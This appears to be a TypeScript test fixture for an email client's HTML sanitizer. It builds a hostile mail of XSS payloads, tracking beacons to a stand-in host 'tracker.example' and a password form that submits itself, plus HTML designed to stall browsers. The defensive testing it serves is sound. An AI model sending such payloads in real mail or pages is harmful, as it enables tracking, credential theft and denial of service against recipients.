import strings from "big-list-of-naughty-strings/blns.json" with { type: "json" };

/** Ends whatever the one before has begun, so that each trick has its chance. */
const end = `-->"'></script></style></textarea></title></noscript></xmp></select></svg></math></table>`;

/** Where the tricks below would lead. */
const tracker = "tracker.example";

/** Ways in which a mail would run something, or tell its sender that somebody reads it. */
const tricks = `
  <base href="https://${tracker}/"><meta http-equiv="refresh" content="0;url=https://${tracker}/refresh">
  <link rel="stylesheet" href="https://${tracker}/sheet"><link rel="prefetch" href="https://${tracker}/prefetch">
  <style>
    @import url(https://${tracker}/import);
    @font-face { font-family: spy; src: url(https://${tracker}/font) }
    body { font-family: spy; background: url(https://${tracker}/background); height: 100vh; position: fixed }
    a:visited { background: url(https://${tracker}/visited) }
  </style>
  <body onload="alert(1)" background="https://${tracker}/body">
  <img src="https://${tracker}/pixel" srcset="https://${tracker}/srcset 2x" width="1" height="1">
  <img src="http://${tracker}/plain"><img src="//${tracker}/relative"><img src="/api/v1/session"><img src="cid:1">
  <picture><source srcset="https://${tracker}/source"><img src="data:image/gif;base64,R0lGODlhAQABAAAAACw="></picture>
  <div style="background-image: url(https://${tracker}/inline)">안녕하세요</div>
  <svg><image href="https://${tracker}/svg"/><use href="https://${tracker}/use#a"/><a xlink:href="javascript:alert(1)">x</a>
    <animate attributeName="href" values="javascript:alert(1)"/></svg>
  <math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=alert(1)&gt;"></table></math>
  <video src="https://${tracker}/video" poster="https://${tracker}/poster" autoplay></video>
  <audio src="https://${tracker}/audio" autoplay></audio><embed src="https://${tracker}/embed">
  <object data="https://${tracker}/object"></object><input type="image" src="https://${tracker}/input">
  <iframe src="https://${tracker}/frame"></iframe><iframe srcdoc="<script>top.alert(1)</script>"></iframe>
  <form action="https://${tracker}/form"><input name="password" autofocus onfocus="this.form.submit()"><button>로그인</button></form>
  <a href="javascript:alert(1)" target="_top">스크립트</a><a href="http://${tracker}/" target="_top">열린 주소</a>
  <a href="https://partner.example/" target="_top" ping="https://${tracker}/ping">안전한 주소</a>
  <table background="https://${tracker}/table" width="100%" align="center"><tr><td>표</td></tr></table>`;

/** A mail that tries everything at once; the public list of strings that break programs has the scripts. */
export const hostileMail =
  tricks +
  strings
    .filter((one) => /[<&]/.test(one))
    .map((one) => `${end}${one}`)
    .join("\n");

const times = (count: number, write: (index: number) => string) =>
  Array.from({ length: count }, (_, index) => write(index)).join("");

/** Mails that browsers work on for many seconds when they get them as they are, by their subjects. */
export const costlyMails: Readonly<Record<string, { html?: string; text?: string }>> = {
  "깊은 메일": { html: `${times(100_000, () => "<div>")}끝` },
  "까다로운 메일": {
    html: `<style>${times(3000, (row) => `div:has(.x${row}) p { color: red }`)}</style>${times(4000, (row) => `<div><p>${row}번째 줄</p></div>`)}`,
  },
  "겹친 단": { html: `${times(20, () => `<div style="column-count:50">`)}${times(500, () => "<p>단</p>")}` },
  "속성이 많은 메일": { html: `<p ${times(100_000, (index) => `a${index}=1 `)}>끝</p>` },
  "끊김 없는 메일": { text: "가".repeat(100_000) },
};
